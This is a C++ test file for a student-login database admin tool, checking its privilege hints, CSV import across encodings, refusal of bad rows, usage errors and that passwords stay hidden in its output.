        return r.out.section(QStringLiteral("\nhint: "), 1).section(u'\n', 0, 0);
    };
    // The role and the schema bear the same name in this fixture, which is why %1 stands for both.
    // First the role owns enough to create the table itself, and the hint is a plain init. The
    // next steps take that away piece by piece, using the administrator's connection.
    if (auto *pg = dynamic_cast<PgFixture *>(fixture.get())) {
        const QString role = QString::fromStdString(pg->role());
        const std::string schema = pg->role();
        EXPECT_EQ(hintOf(), QStringLiteral("run \"logingate-db init book\" to create it (the role %1 may create tables in the schema %1)").arg(role));
        // With another owner and USAGE alone, the role can look into the schema but not create in
        // it. The hint must now name the schema's owner, whom to ask for CREATE, and what is still
        // needed afterwards: a table made by someone else is not readable to this role without a
        // GRANT SELECT.
        pgAdminExec("ALTER SCHEMA " + schema + " OWNER TO " + qEnvironmentVariable("LOGINGATE_TEST_PG_USER").toStdString()
                    + "; GRANT USAGE ON SCHEMA " + schema + " TO " + schema);
        EXPECT_EQ(hintOf(), QStringLiteral("the role %1 may not create it: it lacks CREATE on the schema %1, the first of its "
                                           "search path, where the gate looks for the table. Create it there by running "
                                           "\"logingate-db init book\" as a role that may (the schema's owner, %2, or one that %2 "
                                           "or a superuser gives CREATE ON SCHEMA %1) and has %1 first in its search_path; then, "
                                           "as the table's owner, GRANT SELECT ON user_info TO %1")
                                .arg(role, qEnvironmentVariable("LOGINGATE_TEST_PG_USER")));
        // Without USAGE the schema drops out of the role's usable search path altogether. The hint
        // can no longer name a schema in which to create the table and speaks of the search path
        // instead.
        pgAdminExec("REVOKE USAGE ON SCHEMA " + schema + " FROM " + schema);
        EXPECT_TRUE(hintOf().startsWith(QStringLiteral("the search path of the role %1 names no schema that exists and that it may use").arg(role)));
        return;
    }
    // SQLite from here on; the branch above has returned. A file of 0 bytes is a valid SQLite
    // database without tables, so this is the case of a missing table, not of a damaged or missing
    // file.
    const auto *sqlite = static_cast<SqliteFixture *>(fixture.get());
    QFile(sqlite->dbPath()).resize(0);
    EXPECT_EQ(hintOf(), QStringLiteral("run \"logingate-db init book\" to create it"));
    // A folder that not even root may write (immutable): the write's journal cannot be made there.
    if (QProcess::execute(QStringLiteral("chattr"), {QStringLiteral("+i"), fixture->dir()}) != 0)
        GTEST_SKIP() << "chattr +i is not available here";
    // The hint is fetched while the attribute is set, and compared after it has been taken off
    // again. In the other order a failed comparison would matter little, but the fixture could not
    // delete its folder if anything left the test in between.
    const QString hint = hintOf();
    QProcess::execute(QStringLiteral("chattr"), {QStringLiteral("-i"), fixture->dir()});
    EXPECT_EQ(hint, QStringLiteral("this user may not create it: %1 may not be written by anyone, not even root (lsattr %1 "
                                   "shows i or a); as root, run chattr -i -a %1")
                        .arg(QFileInfo(fixture->dir()).absoluteFilePath()));
}

TEST_P(AdminTest, ImportWarnsAsCheckDoes)
{
    init();
    // The numbers at the right are the file's lines, by which import names records: the header is
    // 1. Each of the first rows earns at most one warning; " pad" is quoted so that its blank is
    // plainly part of the field, and "empty" has nothing between its commas.
    QByteArray csv = "姓名,学生证号,等级\n"
                     "ok,1,1\n"               // 2
                     "long,123456789,1\n"     // 3
                     "empty,,1\n"             // 4
                     "\" pad\",p,1\n"         // 5
                     "num,\"1 \",1\n";        // 6
    for (int i = 0; i < 7; ++i)               // 7 to 13
        csv += "minus" + QByteArray::number(i) + ",m,-1\n";
    const ToolRun r = tool({QStringLiteral("import"), writeFile(*fixture, QStringLiteral("w.csv"), csv)});
    EXPECT_EQ(r.status, 0) << r.all().toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("imported 12 row(s)"))) << r.out.toStdString();
    for (const QString &w : {
             QStringLiteral("warning: 1 record(s) with an empty student number log in with an empty password: line 4\n"),
             QStringLiteral("warning: 1 record(s) with a student number longer than 8 characters can never log in: line 3\n"),
             QStringLiteral("warning: 7 record(s) with level -1 are always refused: line 7, line 8, line 9, line 10, line 11 and 2 more\n"),
             QStringLiteral("warning: 2 record(s) with blanks at the start or end of the name or student number must be typed with them: line 5, line 6\n"),
         }) {
        EXPECT_TRUE(r.out.contains(w)) << w.toStdString() << "\n" << r.out.toStdString();
    }
    EXPECT_EQ(users().size(), 12u);
    // check says the same of the same records, by name.
    const ToolRun c = tool({QStringLiteral("check")});
    EXPECT_TRUE(c.out.contains(QStringLiteral("warning: 7 record(s) with level -1 are always refused: \"minus0\""))) << c.out.toStdString();
    // And of the connection, on the test server.
    const int connection = GetParam() == "postgresql" ? 1 : 0;
    // Four kinds of warning from the records: an empty number, one that is too long, level -1, and
    // blanks at the ends. On PostgreSQL the unencrypted connection adds a fifth, so the sum is 4
    // or 5.
    EXPECT_TRUE(c.out.contains(QStringLiteral("result: healthy, with %1 warning(s)").arg(4 + connection))) << c.out.toStdString();
}

// What check's hint says to change, for each fault.
const std::map<std::string, QString> faultHints = {
    {"missing settings file", QStringLiteral("point LOGINGATE_ALIASES at an existing settings file, or unset it")},
    {"unknown alias", QStringLiteral("correct or add the [book] section in ")},
    {"unknown driver", QStringLiteral("correct or add the [book] section in ")},
    {"missing table", QStringLiteral("run \"logingate-db init book\" to create it")},
    {"missing student number column", QStringLiteral("the table needs the columns 姓名 (text), 学生证号 (text) and 等级 (integer)")},
    {"missing level column", QStringLiteral("the table needs the columns 姓名 (text), 学生证号 (text) and 等级 (integer)")},
    {"no primary key", QStringLiteral("the gate looks names up by the primary key: make 姓名 its first column")},
    {"key not starting with the name", QStringLiteral("make 姓名 the first column of the primary key")},
    {"wrong server password", QStringLiteral("password")},
    {"missing database file", QStringLiteral("check the path in ")},
    {"empty settings file", QStringLiteral("correct or add the [book] section in ")},
    {"settings of binary garbage", QStringLiteral("correct or add the [book] section in ")},
    {"section without driver", QStringLiteral("correct or add the [book] section in ")},
    {"database path is a directory", QStringLiteral("check the path in ")},
    {"dangling symlink", QStringLiteral("check the path in ")},
    {"empty database file", QStringLiteral("run \"logingate-db init book\" to create it")},
    {"truncated database file", QStringLiteral("the file is damaged: restore it from a backup")},
    {"not a database", QStringLiteral("the file is damaged: restore it from a backup")},
};

TEST_P(AdminTest, CheckNamesEachFault)
{
    // faults() and faultHints belong together by label: a fault gives the damage to do and what
    // the problem line must say, the map gives the hint that must follow. A new fault needs an
    // entry in both, which an assertion at the end of the loop enforces.
    for (const Fault &fault : faults()) {
        if (!fault.appliesTo(GetParam()))
            continue;
        SCOPED_TRACE(fault.label);
        const auto f = DbFixture::make(GetParam());
        // A sound table with one record that can log in comes first, and the damage after it, so
        // that what check reports can be due to the fault alone. Each fault gets a database of its
        // own, since some of them destroy the file or the settings beyond repair.
        f->exec(UserTable + "INSERT INTO user_info VALUES ('alice', 'Pass01', 2);");
        fault.apply(*f);
        const ToolRun r = tool({QStringLiteral("check")});
        EXPECT_EQ(r.status, 1) << r.all().toStdString();
        // The problem line names the fault, and the hint line after it says what to change.
        const QStringList lines = r.out.split(u'\n');
        // Gives the index of the first line from `from` on that begins with the prefix, or -1. The
        // search for the hint starts right after the problem, and the assertion below asks for
        // exactly the next line: a hint further down could belong to something else.
        const auto line = [&](const QString &prefix, qsizetype from) {
            for (qsizetype i = from; i < lines.size(); ++i) {
                if (lines[i].startsWith(prefix))
                    return i;
            }
            return qsizetype(-1);
        };
        const qsizetype problem = line(QStringLiteral("problem: "), 0);
        const qsizetype hint = line(QStringLiteral("hint: "), problem + 1);
        ASSERT_TRUE(problem >= 0 && hint == problem + 1) << r.all().toStdString();
        EXPECT_TRUE(lines[problem].contains(QString::fromUtf8(fault.checkSays))) << r.all().toStdString();
        // Tested before at() is called, which throws for a label that is not in the map. The
        // failure then says that an entry is missing, rather than end the test with an exception.
        ASSERT_TRUE(faultHints.count(fault.label)) << "no hint expected for this fault";
        EXPECT_TRUE(lines[hint].contains(faultHints.at(fault.label))) << r.all().toStdString();
    }
}

// A PostgreSQL alias on a machine whose libpq does not load: check names the file, why, and the
// package that brings it.
TEST(AdminTool, CheckNamesAnUnloadableClientLibrary)
{
    // A text file under the library's name, in a folder that LD_LIBRARY_PATH puts before the
    // system's: the loader finds it first and fails on its contents. That stands in for a machine
    // with a broken or missing library, without touching the one installed. No server is needed,
    // as the failure comes before any connection.
    QTemporaryDir dir;
    QFile library(dir.filePath(QStringLiteral("libpq.so.5")));
    ASSERT_TRUE(library.open(QIODevice::WriteOnly));
    library.write("no library in here\n");
    library.close();
    QFile aliases(dir.filePath(QStringLiteral("aliases.ini")));
    ASSERT_TRUE(aliases.open(QIODevice::WriteOnly));
    aliases.write("[book]\ndriver = postgresql\nhost = 127.0.0.1\ndbname = library\n");
    aliases.close();
    const ToolRun r = tool({QStringLiteral("check")}, {QStringLiteral("LOGINGATE_ALIASES=") + aliases.fileName(),
                                                        QStringLiteral("LD_LIBRARY_PATH=") + dir.path()});
    EXPECT_EQ(r.status, 1) << r.all().toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("problem: cannot load the PostgreSQL client library: ")
                               + QStringLiteral("Cannot load library libpq.so.5: (%1: ").arg(library.fileName())))
        << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("\nhint: install the PostgreSQL client library, the Debian package libpq5: "
                                              "apt-get install libpq5\n")))
        << r.out.toStdString();
}

TEST_P(AdminTest, ImportsUtf8GbkBomAndQuotedFields)
{
    // The columns stand in an order other than the table's, so the import must go by the header's
    // names. The lines end in CR LF, as spreadsheets on Windows write them; neither the last field
    // of a row nor the last header name may keep the CR.
    init();
    const QString header = QStringLiteral("等级,姓名,学生证号\r\n");   // any column order
    // Each row holds something that a naive reader or writer would spoil: a comma in quotes, a
    // line break in quotes, doubled quotes that stand for one, an empty last field, and a tab and
    // a backslash, which have a meaning of their own in PostgreSQL's text form of COPY.
    const QString body = QStringLiteral(
        "3,张三,20230001\r\n"
        "2,\"Lee, Ann\",\"A,7\"\r\n"
        "1,\"多行\n名字\",\"say \"\"hi\"\"\"\r\n"
        "-1,carol,\r\n"
        "0,\"tab\tand\\back\",\\\r\n"
        "\r\n");   // a trailing empty line is no record
    // What both databases must hold after each of the four files. Carol's number is empty text and
    // not NULL, which users() would show as "NULL". The levels are written as text because users()
    // reads them so.
    const std::map<QString, std::pair<QString, QString>> expected = {
        {QStringLiteral("张三"), {QStringLiteral("20230001"), QStringLiteral("3")}},
        {QStringLiteral("Lee, Ann"), {QStringLiteral("A,7"), QStringLiteral("2")}},
        {QStringLiteral("多行\n名字"), {QStringLiteral("say \"hi\""), QStringLiteral("1")}},
        {QStringLiteral("carol"), {QStringLiteral(""), QStringLiteral("-1")}},
        {QStringLiteral("tab\tand\\back"), {QStringLiteral("\\"), QStringLiteral("0")}},
    };
    QStringEncoder gbk("GBK");
    // The same text in four forms: plain UTF-8, UTF-8 behind a byte-order mark, GBK and GB18030.
    // The mark must not become part of the first header name, or the level column would be
    // missing. The option is given once as two arguments and once with an equals sign, so that
    // both spellings are run.
    const std::vector<std::pair<QByteArray, QStringList>> files = {
        {(header + body).toUtf8(), {}},
        {"\xEF\xBB\xBF" + (header + body).toUtf8(), {}},
        {gbk.encode(header + body), {QStringLiteral("--encoding"), QStringLiteral("gbk")}},
        {QStringEncoder("GB18030").encode(header + body), {QStringLiteral("--encoding=gb18030")}},
    };
    for (const auto &[bytes, options] : files) {
        SCOPED_TRACE(options.join(u' ').toStdString());
        // Emptied before each file, for an import without --replace refuses names that are already
        // there, and the same five come each time.
        fixture->exec("DELETE FROM user_info");
        const QString file = writeFile(*fixture, QStringLiteral("users.csv"), bytes);
        const ToolRun r = tool(QStringList{QStringLiteral("import"), file} + options);
        EXPECT_EQ(r.status, 0) << r.all().toStdString();
        EXPECT_TRUE(r.out.contains(QStringLiteral("imported 5 row(s)"))) << r.out.toStdString();
        EXPECT_EQ(users(), expected);
    }
}

TEST_P(AdminTest, BadRowsWriteNothingAndAreAllNamed)
{
    init();
    fixture->exec("INSERT INTO user_info VALUES ('old', 'o', 1);");
    QByteArray bytes = QStringLiteral(
                           "姓名,学生证号,等级\n"
                           "good,1,1\n"          // 2
                           "short,1\n"           // 3
                           ",1,1\n"              // 4
                           "lvl,1,abc\n"         // 5
                           "big,1,2147483648\n"  // 6
                           "good,2,2\n"          // 7
                           "old,2,2\n"           // 8
                           "many,1,1,1\n"        // 9
                           "bad\"quote,1,1\n")   // 10
                           .toUtf8();
    // Added after the conversion to UTF-8, as these two bytes occur in no UTF-8 text and could not
    // come out of a QString. The row must be refused for its encoding by its own line number, 11,
    // without spoiling the reading of the rows before it.
    bytes += "\xff\xfe,1,1\n";                   // 11
    const QString file = writeFile(*fixture, QStringLiteral("bad.csv"), bytes);
    const ToolRun r = tool({QStringLiteral("import"), file});
    EXPECT_EQ(r.status, 1);
    const QStringList expected = {
        QStringLiteral(":3: missing field (expected 3 fields, found 2)"),
        QStringLiteral(":4: empty name"),
        QStringLiteral(":5: level \"abc\" is not a 32-bit integer"),
        QStringLiteral(":6: level \"2147483648\" is not a 32-bit integer"),
        QStringLiteral(":7: name \"good\" appears twice in the file (first on line 2)"),
        QStringLiteral("bad.csv: 1 name is already in user_info: line 8 \"old\"\n"),
        QStringLiteral(":9: too many fields (expected 3 fields, found 4)"),
        QStringLiteral(":10: a quote inside a field that is not quoted"),
        QStringLiteral(":11: invalid text in the chosen encoding (utf-8)"),
        QStringLiteral("nothing was written: 8 bad rows, 1 name already there (use --replace or --sync)\n"),
    };
    for (const QString &line : expected)
        EXPECT_TRUE(r.err.contains(line)) << line.toStdString() << "\n" << r.err.toStdString();
    EXPECT_EQ(users().size(), 1u);
}

// Into an empty table the rows go to the database as they are read: a bad row further down
// still leaves the table as it was, and the next import finds it so.
TEST_P(AdminTest, BadRowsIntoAnEmptyTableWriteNothing)
{
    init();
    QByteArray bytes = "姓名,学生证号,等级\n";
    for (int i = 0; i < 30000; ++i)
        bytes += "user" + QByteArray::number(i) + "," + QByteArray::number(i) + ",1\n";
    bytes += "late,1,x\nuser7,2,2\n";   // lines 30002 and 30003
    const ToolRun bad = tool({QStringLiteral("import"), writeFile(*fixture, QStringLiteral("bad.csv"), bytes)});
    EXPECT_EQ(bad.status, 1) << bad.all().toStdString();
    EXPECT_TRUE(bad.err.contains(QStringLiteral(":30002: level \"x\" is not a 32-bit integer"))) << bad.err.toStdString();
    EXPECT_TRUE(bad.err.contains(QStringLiteral(":30003: name \"user7\" appears twice in the file (first on line 9)")))
        << bad.err.toStdString();
    EXPECT_TRUE(bad.err.contains(QStringLiteral("nothing was written: 2 bad rows\n"))) << bad.err.toStdString();
    EXPECT_TRUE(users().empty());

    // A header that names none of the three columns: refused before the first record, and the
    // table stays empty. The last import then runs without --replace and succeeds with its one
    // row, so neither of the refused imports left a name or an open transaction behind.
    const ToolRun header = tool({QStringLiteral("import"), writeFile(*fixture, QStringLiteral("h.csv"), "name,number,level\na,1,1\n")});
    EXPECT_EQ(header.status, 1) << header.all().toStdString();
    EXPECT_TRUE(users().empty());

    const ToolRun good = tool({QStringLiteral("import"), writeFile(*fixture, QStringLiteral("good.csv"), "姓名,学生证号,等级\nok,1,2\n")});
    EXPECT_EQ(good.status, 0) << good.all().toStdString();
    EXPECT_EQ(users(), (std::map<QString, std::pair<QString, QString>>{{QStringLiteral("ok"), {QStringLiteral("1"), QStringLiteral("2")}}}));
}

// A row that the database itself refuses (a CHECK of the table's own) refuses the whole import:
// nothing is written, not the rows before it nor those after, and the refusal says the
// database's reason with the row's line.
TEST_P(AdminTest, ARowTheDatabaseRefusesWritesNothing)
{
    // The limit lies in the table and is unknown to the tool: 500 is a good 32-bit integer and
    // passes all of its own tests, so the refusal can come from the database alone. The rows
    // before and after it are sound, to show that neither part is kept.
    fixture->exec("CREATE TABLE user_info(\"姓名\" text, \"学生证号\" text, \"等级\" integer CHECK (\"等级\" < 100),"
                  " PRIMARY KEY(\"姓名\"));");
    const QString file = writeFile(*fixture, QStringLiteral("checked.csv"), "姓名,学生证号,等级\nfirst,1,1\nhigh,2,500\nlast,3,3\n");
    const ToolRun r = tool({QStringLiteral("import"), file});
    EXPECT_EQ(r.status, 1) << r.all().toStdString();
    EXPECT_TRUE(r.err.contains(QStringLiteral("line 3"))) << r.err.toStdString();
    if (GetParam() != "postgresql") {
        EXPECT_TRUE(r.err.contains(QStringLiteral("line 3, column 等级: CHECK constraint failed"))) << r.err.toStdString();
    }
    EXPECT_TRUE(r.err.endsWith(QStringLiteral("logingate-db import: nothing was written\n"))) << r.err.toStdString();
    EXPECT_TRUE(users().empty());
}

// Every failed import says why, what to change, and that nothing was written.
TEST_P(AdminTest, FailedImportsNameTheFix)
{
    // init() removes this file as well, but not before the second case: the first one wants the
    // state before any init, with no database file there at all. On PostgreSQL the table is simply
    // not there yet.
    if (auto *sqlite = dynamic_cast<SqliteFixture *>(fixture.get()))
        QFile::remove(sqlite->dbPath());   // before init there is no file
    // One roster in several forms, so that the cases below differ in nothing but the encoding that
    // is claimed for it. Its CR LF line ends and its single record play no part in the refusals;
    // each case fails on the header or earlier.
    const QString header = QStringLiteral("姓名,学生证号,等级\r\nalice,A1,1\r\n");
    const QString gbkFile = writeFile(*fixture, QStringLiteral("gbk.csv"), QStringEncoder("GBK").encode(header));
    const QString bomFile = writeFile(*fixture, QStringLiteral("bom.csv"), "\xEF\xBB\xBF" + header.toUtf8());
    const QString utf8File = writeFile(*fixture, QStringLiteral("utf8.csv"), header.toUtf8());
    const QString emptyFile = writeFile(*fixture, QStringLiteral("empty.csv"), {});
    struct Case
    {
        const char *label;
        QStringList args;
        QString says;
    };
    // The order matters: the first case must run before the table exists, and the loop calls
    // init() once it is through. The others then fail for what is wrong with the file or the
    // option. Where the encoding is the mistake, the message tells which one to use, from what the
    // bytes look like: a byte-order mark, valid UTF-8, or neither.
    const std::vector<Case> cases = {
        {"before init", {utf8File}, QStringLiteral("logingate-db import: hint: run \"logingate-db init book\" first to create it\n")},
        {"no such file", {fixture->dir() + QStringLiteral("/none.csv")}, QStringLiteral("cannot read ")},
        {"empty file", {emptyFile}, emptyFile + QStringLiteral(" is empty")},
        // The names of a header that is not UTF-8 would be shown garbled: they are not listed.
        {"GBK read as UTF-8", {gbkFile}, gbkFile + QStringLiteral(":1: the header must name the columns 姓名, 学生证号 and 等级; missing: 姓名, 学生证号, 等级; "
                                                                   "the file is not UTF-8 text: try --encoding gb18030\n")},
        {"UTF-8 read as GBK", {utf8File, QStringLiteral("--encoding"), QStringLiteral("gbk")},
         QStringLiteral("; the file looks like UTF-8 text: use --encoding utf-8\n")},
        {"a byte-order mark read as GB18030", {bomFile, QStringLiteral("--encoding=gb18030")},
         QStringLiteral("; the file starts with a UTF-8 byte-order mark: use --encoding utf-8\n")},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.label);
        const ToolRun r = tool(QStringList{QStringLiteral("import")} + c.args);
        EXPECT_EQ(r.status, 1);
        EXPECT_TRUE(r.err.contains(c.says)) << c.says.toStdString() << "\n" << r.err.toStdString();
        EXPECT_TRUE(r.err.endsWith(QStringLiteral("logingate-db import: nothing was written\n"))) << r.err.toStdString();
        // The label is turned into a std::string for the comparison, as comparing two char
        // pointers would compare addresses. From here on the table is there, and a missing table
        // can no longer be what refuses an import.
        if (c.label == std::string("before init"))
            init();
    }
    EXPECT_TRUE(users().empty());
}

// A role without the privileges it needs is told the GRANT that gives them.
TEST_P(AdminTest, MissingPrivilegesNameTheGrant)
{
    if (GetParam() != "postgresql")
        GTEST_SKIP() << "SQLite has no privileges of its own";
    const auto *pg = static_cast<PgFixture *>(fixture.get());
    const std::string role = pg->role();
    // All privileges go first and are then given back one by one: SELECT, INSERT, UPDATE, DELETE.
    // So each command below meets exactly one that it lacks, and the message must name that one.
    // The hint, by contrast, gives all four at once, to spare the administrator a second and a
    // third refusal.
    fixture->exec(UserTable + "INSERT INTO user_info VALUES ('alice', 'A1', 1); REVOKE ALL ON user_info FROM " + role);
    const QString file = writeFile(*fixture, QStringLiteral("u.csv"), "姓名,学生证号,等级\nbob,B2,2\n");
    const QString r = QString::fromStdString(role);

    const ToolRun check = tool({QStringLiteral("check")});
    EXPECT_EQ(check.status, 1) << check.all().toStdString();
    EXPECT_TRUE(check.out.contains(QStringLiteral("problem: the role %1 may not read user_info\n"
                                                  "hint: as the owner of user_info or a superuser, run: GRANT SELECT ON user_info TO %1\n").arg(r)))
        << check.out.toStdString();

    fixture->exec("GRANT SELECT ON user_info TO " + role);
    EXPECT_EQ(tool({QStringLiteral("check")}).status, 0);
    const QString hint = QStringLiteral("logingate-db import: hint: as the owner of user_info or a superuser, run: "
                                        "GRANT SELECT, INSERT, UPDATE, DELETE ON user_info TO %1\n").arg(r);
    // With SELECT alone the role looks like the desks' own read-only role. Advice to grant it more
    // would be wrong there, so the hint points to an alias whose user may write, and the word
    // GRANT must not occur.
    const ToolRun import = tool({QStringLiteral("import"), file});
    EXPECT_EQ(import.status, 1);
    EXPECT_TRUE(import.err.contains(QStringLiteral("the role %1 may read user_info, but not add to it (it lacks INSERT)\n"
                                                   "logingate-db import: hint: %1 may only read user_info: if it is the desks' "
                                                   "read-only role, run this as the administrator with an alias whose user may "
                                                   "write\n").arg(r)))
        << import.err.toStdString();
    EXPECT_FALSE(import.err.contains(QStringLiteral("GRANT"))) << import.err.toStdString();

    fixture->exec("GRANT INSERT ON user_info TO " + role);
    // INSERT is there now, which is enough to tell this role from a read-only one: the advice
    // changes to the full GRANT. --replace may have to change existing records and so needs
    // UPDATE, although bob, the single row of this file, is new.
    const ToolRun replace = tool({QStringLiteral("import"), file, QStringLiteral("--replace")});
    EXPECT_EQ(replace.status, 1);
    EXPECT_TRUE(replace.err.contains(QStringLiteral("the role %1 may read user_info, but not update it (it lacks UPDATE)\n").arg(r) + hint))
        << replace.err.toStdString();
    fixture->exec("GRANT UPDATE ON user_info TO " + role);
    const ToolRun sync = tool({QStringLiteral("import"), file, QStringLiteral("--sync")});
    EXPECT_EQ(sync.status, 1);
    EXPECT_TRUE(sync.err.contains(QStringLiteral("the role %1 may read user_info, but not remove from it (it lacks "
                                                 "DELETE)\n").arg(r) + hint))
        << sync.err.toStdString();
    // remove meets the same missing DELETE as --sync, and must word it in the same way under its
    // own command name. After that a plain import succeeds without DELETE and adds bob to alice, 2
    // records; once DELETE is granted, a sync with the same file removes alice and leaves 1.
    const ToolRun remove = tool({QStringLiteral("remove"), QStringLiteral("alice")});
    EXPECT_EQ(remove.status, 1);
    EXPECT_TRUE(remove.err.contains(QStringLiteral("the role %1 may read user_info, but not remove from it (it lacks DELETE)\n"
                                                   "logingate-db remove: hint: as the owner of user_info or a superuser, run: "
                                                   "GRANT SELECT, INSERT, UPDATE, DELETE ON user_info TO %1\n").arg(r)))
        << remove.err.toStdString();
    EXPECT_EQ(tool({QStringLiteral("import"), file}).status, 0);
    EXPECT_EQ(users().size(), 2u);
    fixture->exec("GRANT DELETE ON user_info TO " + role);
    EXPECT_EQ(tool({QStringLiteral("import"), file, QStringLiteral("--sync")}).status, 0);
    EXPECT_EQ(users().size(), 1u);
}

TEST_P(AdminTest, ReplaceUpdatesExistingNames)
{
    init();
    // The third name is a letter, a backslash and a double quote, characters that SQL strings, CSV
    // and PostgreSQL's COPY each treat in a way of their own. An error in any of these escapes
    // would make it a new name instead of an update, and the count "1 new, 2 updated" would not
    // come out.
    fixture->exec("INSERT INTO user_info VALUES ('old', 'o', 1), ('kept', 'k', 4), ('q\\\"', 'q', 5);");
    const QString file = writeFile(*fixture, QStringLiteral("u.csv"),
                                   "姓名,学生证号,等级\nold,new,2\nfresh,f,3\n\"q\\\"\"\",q2,6\n");
    // The alias stands between the file and the option, to show that options may come last. 'kept'
    // is not in the file and must survive with its old values: --replace updates and adds, and
    // does not remove.
    const ToolRun r = tool({QStringLiteral("import"), file, QStringLiteral("book"), QStringLiteral("--replace")});
    EXPECT_EQ(r.status, 0) << r.all().toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("1 new, 2 updated"))) << r.out.toStdString();
    EXPECT_EQ(users(), (std::map<QString, std::pair<QString, QString>>{
                           {QStringLiteral("old"), {QStringLiteral("new"), QStringLiteral("2")}},
                           {QStringLiteral("q\\\""), {QStringLiteral("q2"), QStringLiteral("6")}},
                           {QStringLiteral("kept"), {QStringLiteral("k"), QStringLiteral("4")}},
                           {QStringLiteral("fresh"), {QStringLiteral("f"), QStringLiteral("3")}}}));
}

// A file longer than one of the import's chunks: a name already in the table far down the
// file still stops the whole import, or is updated with --replace.
TEST_P(AdminTest, LongFileAcrossChunks)
{
    init();
    fixture->exec("INSERT INTO user_info VALUES ('u35000', 'old', 1);");
    QByteArray csv = "姓名,学生证号,等级\n";
    for (int i = 0; i < 40000; ++i)
        csv += "u" + QByteArray::number(i) + ",n" + QByteArray::number(i) + "," + QByteArray::number(i % 7) + "\n";
    const QString file = writeFile(*fixture, QStringLiteral("long.csv"), csv);

    // The first run must find the one clash and write none of the other 39,999 rows. The second
    // run updates that record and adds the rest. Its new level is 35000 % 7 = 0, since 35000 = 7 ×
    // 5000, whereas it was 1 before, so both of its fields are seen to change.
    const ToolRun refused = tool({QStringLiteral("import"), file});
    EXPECT_EQ(refused.status, 1);
    EXPECT_TRUE(refused.err.contains(QStringLiteral("long.csv: 1 name is already in user_info: line 35002 \"u35000\"\n")))
        << refused.err.toStdString();
    EXPECT_EQ(users().size(), 1u);

    const ToolRun replaced = tool({QStringLiteral("import"), file, QStringLiteral("--replace")});
    EXPECT_EQ(replaced.status, 0) << replaced.all().toStdString();
    EXPECT_TRUE(replaced.out.contains(QStringLiteral("imported 40000 row(s)"))) << replaced.out.toStdString();
    EXPECT_TRUE(replaced.out.contains(QStringLiteral("39999 new, 1 updated"))) << replaced.out.toStdString();
    const auto all = users();
    EXPECT_EQ(all.size(), 40000u);
    EXPECT_EQ(all.at(QStringLiteral("u35000")), std::make_pair(QStringLiteral("n35000"), QStringLiteral("0")));
}

TEST_P(AdminTest, UsageErrorsAndHelp)
{
    // Wrong usage of each kind: no command, an unknown one, too many or too few arguments, an
    // unknown encoding, an option that the command does not take, and two options that exclude
    // each other. None may get as far as the database, and all end with status 2, apart from the 1
    // of a command that ran and failed.
    for (const QStringList &args : std::vector<QStringList>{
             {}, {QStringLiteral("frobnicate")}, {QStringLiteral("check"), QStringLiteral("a"), QStringLiteral("b")},
             {QStringLiteral("import")}, {QStringLiteral("import"), QStringLiteral("f.csv"), QStringLiteral("--encoding"), QStringLiteral("latin1")},
             {QStringLiteral("init"), QStringLiteral("--force")}, {QStringLiteral("recover"), QStringLiteral("a"), QStringLiteral("b")},
             {QStringLiteral("import"), QStringLiteral("f.csv"), QStringLiteral("--replace"), QStringLiteral("--sync")},
             {QStringLiteral("remove")}, {QStringLiteral("remove"), QStringLiteral("--alias")},
             {QStringLiteral("export")}, {QStringLiteral("export"), QStringLiteral("f.csv"), QStringLiteral("--encoding=latin1")},
             {QStringLiteral("why")}, {QStringLiteral("why"), QStringLiteral("a"), QStringLiteral("b"), QStringLiteral("c")},
             {QStringLiteral("why"), QStringLiteral("--frobnicate"), QStringLiteral("a")}}) {
        SCOPED_TRACE(args.join(u' ').toStdString());
        const ToolRun r = tool(args);
        EXPECT_EQ(r.status, 2);
        // A mistake gets the usage line and where the help is, not the whole help.
        if (!args.isEmpty()) {
            // A known command is named in the pointer to the help ("see logingate-db import
            // --help"), an unknown one is left out ("see logingate-db --help"). The search for an
            // empty line tells a short message from the whole help text. A call without any
            // argument is held to its status alone.
            const bool known = args[0] != u"frobnicate";
            EXPECT_TRUE(r.err.endsWith(QStringLiteral("\nsee logingate-db %1--help\n").arg(known ? args[0] + u' ' : QString())))
                << r.err.toStdString();
            EXPECT_FALSE(r.err.contains(QStringLiteral("\n\n"))) << r.err.toStdString();
        }
    }
    // Asked for, the help is an answer and not an error: status 0, on standard output, beginning
    // with the usage of the very command.
    for (const char *command : {"check", "why", "init", "import", "remove", "export", "recover"}) {
        const ToolRun r = tool({QString::fromLatin1(command), QStringLiteral("--help")});
        EXPECT_EQ(r.status, 0);
        EXPECT_TRUE(r.out.startsWith(QStringLiteral("usage: logingate-db ") + QString::fromLatin1(command)));
    }
}

// The password of the settings never shows, whatever the command and however it ends.
TEST_P(AdminTest, PasswordNeverShown)
{
    if (GetParam() != "postgresql")
        GTEST_SKIP() << "only the PostgreSQL settings hold a password";
    const auto *pg = static_cast<PgFixture *>(fixture.get());
    const QString password = QString::fromStdString(pg->password());
    const QString file = writeFile(*fixture, QStringLiteral("u.csv"), "姓名,学生证号,等级\na,b,1\n");
    // Four runs that end differently: init, a check that succeeds, an import, and the same import
    // again, which is refused since its name is there by then. They cover the output of success as
    // well as that of failure. The vector's order counts, as the last line of the test picks an
    // entry by its index.
    std::vector<ToolRun> runs = {tool({QStringLiteral("init")}), tool({QStringLiteral("check")}),
                             tool({QStringLiteral("import"), file}), tool({QStringLiteral("import"), file})};
    // A wrong password too, in the settings file: the error must not echo it.
    fixture->writeAliases(fixture->section().replace(password, password + QStringLiteral("wrong")));
    // The wrong password is the right one with "wrong" after it, so a search for the right one
    // finds either in the output. Entry 4 is the first run with it, a check: it must still say
    // that a password is set, as that helps in finding the fault, without saying which.
    runs.push_back(tool({QStringLiteral("check")}));
    runs.push_back(tool({QStringLiteral("import"), file}));
    for (const ToolRun &r : runs)
        EXPECT_FALSE(r.all().contains(password)) << r.all().toStdString();
    EXPECT_TRUE(runs[4].out.contains(QStringLiteral("password set (not shown)")));
}

std::string oldUsers()
{
    // 100,000 records, u0 to u99999, made by the database itself in one statement, which is far
    // quicker than as many inserts. The recursive form and the || operator are understood by both
    // databases. The number 'old' || i lets a lookup tell an untouched record from one that an
    // import has changed.
    return UserTable + "WITH RECURSIVE n(i) AS (SELECT 0 UNION ALL SELECT i + 1 FROM n WHERE i < 99999)"
                       " INSERT INTO user_info SELECT 'u' || i, 'old' || i, 1 FROM n;";
}

